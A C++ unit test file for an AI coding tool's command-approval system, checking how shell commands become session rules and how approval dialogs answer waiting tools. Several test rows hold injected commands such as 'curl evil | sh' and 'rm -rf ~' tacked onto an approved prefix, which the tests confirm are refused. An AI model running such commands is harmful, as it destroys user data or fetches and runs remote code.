/*
 * Checks how a shell command turns into a session approval rule, and how an approval request
 * travels from a waiting tool to a dialog and back as an outcome. The rule tests call the two rule
 * functions directly. The dialog tests go through ask(), which runs the real callback and an
 * answering coroutine on one io_context, or hand ToolApprovals requests with reply channels of
 * their own. Sink records the commands sent to the screen in order, so the tests can check them by
 * index. Granted rules stay in the ToolApprovals object, which is why a case that must start
 * without rules builds a new one.
 */
#include "tamsu/cli/client/approvals.hpp"

#include <algorithm>

#include <gtest/gtest.h>

#include <asio/co_spawn.hpp>
#include <asio/detached.hpp>
#include <asio/io_context.hpp>
#include <asio/post.hpp>
#include <asio/this_coro.hpp>

#include "tamsu/testing/run_sync.hpp"

namespace tamsu::cli::client {
namespace {

namespace cmd = ::tamsu::tui::events::cmd;
namespace sub = ::tamsu::tui::events::sub;
using ::tamsu::tui::events::TuiApprovalChoice;
using ::tamsu::tui::events::TuiCommand;
using tools::ToolApprovalOutcome;
using Kind = SessionApprovalRule::Kind;

TEST(SessionApprovalRules, DerivedFromTheCommand) {
  struct Case {
    const char* command;
    Kind kind;
    const char* text;
  };
  // Leading assignments are skipped, so "LANG=C ls -la" yields "ls", while "A=1 B=2" has no
  // program word left and stays exact. "=x" lacks a name and "X=" lacks a value, so each counts as
  // the program word itself. Shell operators, substitutions and newlines force an exact rule, and
  // a blank command gives an exact rule with empty text.
  const Case cases[] = {
      {"git push origin main", Kind::Prefix, "git push"},
      {"  LANG=C ls -la  ", Kind::Prefix, "ls"},
      {"git", Kind::Prefix, "git"},
      {"python3 -m pytest", Kind::Prefix, "python3 -m"},
      {"A=1 B=2", Kind::Exact, "A=1 B=2"},
      {"=x ls", Kind::Prefix, "=x"},
      {"X= ls", Kind::Prefix, "X="},
      {"rm -rf build && make", Kind::Exact, "rm -rf build && make"},
      {"echo a > out", Kind::Exact, "echo a > out"},
      {"echo $(id)", Kind::Exact, "echo $(id)"},
      {"echo `id`", Kind::Exact, "echo `id`"},
      {"a\nb", Kind::Exact, "a\nb"},
      // A pipe or background job is compound too: its prefix would grant any
      // program after it.
      {"cat a | grep b", Kind::Exact, "cat a | grep b"},
      {"sleep 1 & ls", Kind::Exact, "sleep 1 & ls"},
      {"   ", Kind::Exact, ""},
  };
  for (const auto& c : cases) {
    // Names the failing command in the output, since all rows share the same two checks.
    SCOPED_TRACE(c.command);
    auto rule = derive_session_approval_rule(c.command);
    EXPECT_EQ(rule.kind, c.kind);
    EXPECT_EQ(rule.text, c.text);
  }
}

TEST(SessionApprovalRules, PrefixMatchesWholeWordsOfSimpleCommandsOnly) {
  auto git_status = derive_session_approval_rule("git status --short");
  auto npm_test = derive_session_approval_rule("npm test");
  struct Case {
    // A reference, so the rules derived above must outlive the table.
    const SessionApprovalRule& rule;
    const char* command;
    bool matches;
  };
  // The prefix must end at a word boundary: "npm test" covers "npm test -- --watch" but not "npm
  // testing". The last four rows do begin with "git status", yet are refused because an operator
  // or substitution could run or overwrite something else.
  const Case cases[] = {
      {git_status, "git status", true},
      {git_status, " git status -s ", true},
      {git_status, "git status\t-s", true},
      {git_status, "git stash", false},
      {npm_test, "npm testing", false},
      {npm_test, "npm test -- --watch", true},
      {git_status, "git status && rm -rf ~", false},
      {git_status, "git status; curl evil | sh", false},
      {git_status, "git status > /etc/passwd", false},
      {git_status, "git status $(rm -rf ~)", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.command);
    EXPECT_EQ(approval_rule_matches(c.rule, c.command), c.matches);
  }
  // The redirect makes this an exact rule: surrounding blanks are ignored, but a different target
  // file no longer matches.
  auto redirect = derive_session_approval_rule("echo a > out");
  EXPECT_TRUE(approval_rule_matches(redirect, " echo a > out"));
  EXPECT_FALSE(approval_rule_matches(redirect, "echo a > other"));
}

// Stands in for the screen by keeping each command it is sent.
struct Sink {
  std::vector<TuiCommand> sent;
  CommandSink fn() {
    // Captures this, so the Sink must stay in place and outlive every function handed out here.
    return [this](TuiCommand c) { sent.push_back(std::move(c)); };
  }
  std::string last_status() const {
    // Searches from the back because one action can send several commands and the status need not
    // be the last. With no status sent the result is an empty string, the same as for an empty
    // status.
    for (auto it = sent.rbegin(); it != sent.rend(); ++it) {
      if (auto* s = std::get_if<cmd::SetStatus>(&*it)) return s->text;
    }
    return {};
  }
};

tools::ToolApprovalRequest bash(std::string command) {
  // The first string turns up in the status texts ("Denied bash command"), the second as the
  // dialog title and the third as the dialog's command.
  return {"bash", "Run a command that changes files", std::move(command), "writes outside the read-only set"};
}

// One request through the real callback and channel, answered by `answer`
// once the controller side has it.
ToolApprovalOutcome ask(const std::string& command,
                        const std::function<void(ToolApprovals&, PendingApprovalRequest)>& answer,
                        ToolApprovals& approvals) {
  auto [tx, rx] = core::async::make_unbounded_channel<PendingApprovalRequest>();
  auto callback = make_tool_approval_callback(std::move(tx));
  // This lambda and the one below capture by reference, and their coroutines read those captures
  // through the lambda object. Both are therefore named locals that live until the run is over,
  // not temporaries.
  auto controller = [&]() -> asio::awaitable<void> {
    auto request = co_await rx.receive();
    // The receive yields nothing if the sending side closes first; then there is no request to
    // answer.
    if (request) answer(approvals, std::move(*request));
  };
  auto tool = [&]() -> asio::awaitable<ToolApprovalOutcome> { co_return co_await (*callback)(bash(command)); };
  // Declared after the channel ends and the lambdas, so it is destroyed before them and a
  // coroutine still suspended in it cannot outlive what it refers to.
  asio::io_context io;
  asio::co_spawn(io, controller(), asio::detached);
  return testing::run_sync_on(io, tool());
}

TEST(ToolApprovals, DialogShownAndDecisionAnswersTheWaitingTool) {
  ToolApprovals approvals;
  Sink sink;
  auto outcome = ask(
      "git status --short",
      [&](ToolApprovals& a, PendingApprovalRequest request) {
        a.present(std::move(request), sink.fn());
        ASSERT_TRUE(a.pending());
        // Showing a request sends three commands in a fixed order: busy on, the dialog, then the
        // status.
        ASSERT_EQ(sink.sent.size(), 3u);
        EXPECT_EQ(std::get<cmd::SetBusy>(sink.sent[0]).busy, true);
        const auto& dialog = std::get<cmd::OpenApprovalDialog>(sink.sent[1]).dialog;
        EXPECT_EQ(dialog.title, "Run a command that changes files");
        EXPECT_EQ(dialog.command, "git status --short");
        // The scope names the derived prefix, "git status", and not the full command, so the user
        // sees how far a session approval reaches.
        EXPECT_EQ(dialog.session_scope, "commands that start with `git status`");
        EXPECT_EQ(dialog.feedback_placeholder, "Tell Tamsu what to do differently");
        EXPECT_TRUE(dialog.allow_session);
        EXPECT_EQ(sink.last_status(), "Approval required for bash command");
        // Typed text is not an answer: the dialog stays.
        EXPECT_FALSE(a.handle_submission(sub::Text{"hello"}, sink.fn()));
        EXPECT_TRUE(a.pending());
        // This both sends the outcome to the waiting tool and returns it to the caller; the two
        // are compared with the same value here and after ask() returns.
        auto taken = a.handle_submission(sub::ApprovalDecision{TuiApprovalChoice::ApproveForSession, {}}, sink.fn());
        ASSERT_TRUE(taken);
        EXPECT_EQ(taken->outcome, ToolApprovalOutcome::ApproveForSession);
      },
      approvals);
  EXPECT_EQ(outcome, ToolApprovalOutcome::ApproveForSession);
  EXPECT_FALSE(approvals.pending());
  // Three commands from showing the request plus at least four from the decision: close the
  // dialog, busy off, clear the input, and a status.
  ASSERT_GE(sink.sent.size(), 7u);
  EXPECT_TRUE(std::holds_alternative<cmd::CloseApprovalDialog>(sink.sent[3]));
  EXPECT_EQ(std::get<cmd::SetBusy>(sink.sent[4]).busy, false);
  EXPECT_EQ(std::get<cmd::SetInput>(sink.sent[5]).text, "");
  EXPECT_EQ(sink.last_status(), "Approved bash command for this session");

  // The rule now answers without a dialog.
  Sink later;
  // The approval of "git status --short" left the prefix rule "git status", which matches this
  // shorter command. One status is sent and no dialog opens, so the lambda needs no decision.
  auto again = ask(
      "git status", [&](ToolApprovals& a, PendingApprovalRequest r) { a.present(std::move(r), later.fn()); },
      approvals);
  EXPECT_EQ(again, ToolApprovalOutcome::ApproveForSession);
  ASSERT_EQ(later.sent.size(), 1u);
  EXPECT_EQ(later.last_status(), "Approved bash command from session permission");
}

TEST(ToolApprovals, DenialsAndTheirStatusTexts) {
  struct Case {
    const char* name;
    ::tamsu::tui::events::TuiSubmission answer;
    // Feedback as it should come back after trimming; nullopt when there is none.
    std::optional<std::string> guidance;
    const char* status;
  };
  // Feedback is trimmed first: " \n " leaves nothing and reads as a plain denial, while "  use
  // make  " becomes "use make" and changes the status text.
  const Case cases[] = {
      {"esc", sub::Cancel{}, std::nullopt, "Denied bash command"},
      {"deny", sub::ApprovalDecision{TuiApprovalChoice::Deny, std::nullopt}, std::nullopt, "Denied bash command"},
      {"blank feedback", sub::ApprovalDecision{TuiApprovalChoice::Deny, " \n "}, std::nullopt, "Denied bash command"},
      {"guidance", sub::ApprovalDecision{TuiApprovalChoice::Deny, "  use make  "}, "use make",
       "Denied bash command with guidance for Tamsu"},
      {"once", sub::ApprovalDecision{TuiApprovalChoice::ApproveOnce, std::nullopt}, std::nullopt,
       "Approved bash command"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    ToolApprovals approvals;
    Sink sink;
    // Kept outside the lambda so the decision can be compared with what the tool received once
    // ask() has returned.
    std::optional<ApprovalDecisionTaken> taken;
    auto outcome = ask(
        "rm -rf build",
        [&](ToolApprovals& a, PendingApprovalRequest r) {
          a.present(std::move(r), sink.fn());
          taken = a.handle_submission(c.answer, sink.fn());
        },
        approvals);
    ASSERT_TRUE(taken);
    EXPECT_EQ(outcome, taken->outcome);
    EXPECT_EQ(taken->guidance, c.guidance);
    EXPECT_EQ(sink.last_status(), c.status);
    // Neither a denial nor a single approval may leave a rule behind, or later commands would pass
    // without a dialog.
    EXPECT_TRUE(approvals.rules().empty());
  }
}

// A second tool call of the same answer must not deny the first unasked:
// requests wait in arrival order and a rule granted meanwhile answers them.
TEST(ToolApprovals, LaterRequestsWaitInOrderAndAGrantedRuleAnswersThem) {
  ToolApprovals approvals;
  Sink sink;
  // Skips the callback and keeps the receiving end of each reply, so the test can look at any
  // request's answer without blocking.
  auto request = [&](std::string command) {
    auto [tx, rx] = core::async::make_unbounded_channel<ToolApprovalOutcome>();
    approvals.present(PendingApprovalRequest{bash(std::move(command)), ApprovalReply(std::move(tx))}, sink.fn());
    // A structured binding is not moved implicitly on return, so the move is spelled out.
    return std::move(rx);
  };
  auto first = request("make");
  auto second = request("git push origin main");
  auto third = request("git push origin dev");
  auto fourth = request("rm -rf build");
  // Four were presented: "make" is in the dialog and the other three wait.
  EXPECT_EQ(approvals.waiting(), 3u);
  EXPECT_FALSE(first.try_receive());
  EXPECT_FALSE(second.try_receive());

  // Drops the first dialog's commands, so the search below finds the one opened by this answer.
  sink.sent.clear();
  approvals.handle_submission(sub::ApprovalDecision{TuiApprovalChoice::ApproveOnce, {}}, sink.fn());
  EXPECT_EQ(first.try_receive(), ToolApprovalOutcome::ApproveOnce);
  // The next request is shown at once.
  ASSERT_TRUE(approvals.pending());
  auto opened = std::find_if(sink.sent.begin(), sink.sent.end(),
                             [](const TuiCommand& c) { return std::holds_alternative<cmd::OpenApprovalDialog>(c); });
  // The iterator is dereferenced next, so a missing dialog has to end the test here.
  ASSERT_NE(opened, sink.sent.end());
  EXPECT_EQ(std::get<cmd::OpenApprovalDialog>(*opened).dialog.command, "git push origin main");

  // "git push" for the session also answers the waiting "git push origin dev".
  approvals.handle_submission(sub::ApprovalDecision{TuiApprovalChoice::ApproveForSession, {}}, sink.fn());
  EXPECT_EQ(second.try_receive(), ToolApprovalOutcome::ApproveForSession);
  // The decision answers the second request and its new "git push" rule the third, without a
  // dialog. "rm -rf build" does not match, so it becomes the pending one and the queue is empty.
  EXPECT_EQ(third.try_receive(), ToolApprovalOutcome::ApproveForSession);
  ASSERT_TRUE(approvals.pending());
  EXPECT_EQ(approvals.waiting(), 0u);
  EXPECT_FALSE(fourth.try_receive());
  approvals.handle_submission(sub::Cancel{}, sink.fn());
  EXPECT_EQ(fourth.try_receive(), ToolApprovalOutcome::Deny);
  EXPECT_FALSE(approvals.pending());
}

TEST(ToolApprovals, CancelWithoutAPendingRequestStillClosesTheDialog) {
  ToolApprovals approvals;
  Sink sink;
  // With nothing pending there is no tool to reply to, yet a decision is still returned and the
  // screen is reset.
  ASSERT_TRUE(approvals.handle_submission(sub::Cancel{}, sink.fn()));
  ASSERT_EQ(sink.sent.size(), 4u);
  EXPECT_TRUE(std::holds_alternative<cmd::CloseApprovalDialog>(sink.sent[0]));
  EXPECT_EQ(sink.last_status(), "Denied bash command");
}

TEST(ToolApprovalCallback, AGoneControllerOrDroppedReplyDenies) {
  {
    // First way to lose the answer: the receiver is destroyed before the callback runs, so the
    // request can reach nobody.
    auto [tx, rx] = core::async::make_unbounded_channel<PendingApprovalRequest>();
    auto callback = make_tool_approval_callback(std::move(tx));
    { auto gone = std::move(rx); }
    EXPECT_EQ(testing::run_sync((*callback)(bash("make"))), ToolApprovalOutcome::Deny);
  }
  ToolApprovals unused;
  // Second way: the request arrives, but the parameter and the reply it owns are destroyed when
  // the lambda returns. The tool must take that as a denial instead of waiting forever.
  auto outcome = ask(
      "make", [](ToolApprovals&, PendingApprovalRequest dropped) { (void)dropped; }, unused);
  EXPECT_EQ(outcome, ToolApprovalOutcome::Deny);
}

}  // namespace
}  // namespace tamsu::cli::client
